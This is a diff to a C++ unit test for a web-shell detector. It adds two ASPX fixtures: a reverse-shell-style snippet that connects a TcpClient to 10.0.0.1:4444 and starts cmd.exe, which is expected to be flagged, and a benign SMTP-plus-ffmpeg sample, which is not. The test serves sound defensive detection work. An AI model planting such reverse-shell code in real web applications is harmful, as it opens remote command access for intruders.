@@ -476,6 +476,10 @@ TEST(ShellDetector, SocketsWithAShell) {
                  "ProtocolType.IP); %>", "aspx.socket-shell"},
         {"aspx", "<%@ Page Language=\"C#\" %><% var ip = IPAddress.Parse(Request.QueryString[\"host\"]);\n"
                  "var ep = new IPEndPoint(ip, 80); %>", "aspx.socket-shell"},
+        {"aspx", "<%@ Page Language=\"C#\" %><% var c = new TcpClient(\"10.0.0.1\", 4444); var p = new Process();\n"
+                 "p.StartInfo.FileName = \"cmd.exe\"; p.StartInfo.RedirectStandardInput = true; p.Start(); %>", "aspx.socket-shell"},
+        {"aspx", "<%@ Page Language=\"C#\" %><% var c = new TcpClient(\"mail.example.com\", 25);\n"
+                 "Process.Start(new ProcessStartInfo(\"ffmpeg.exe\", \"-i in.mp4 out.webm\")); %>", ""},
     });
 }
 
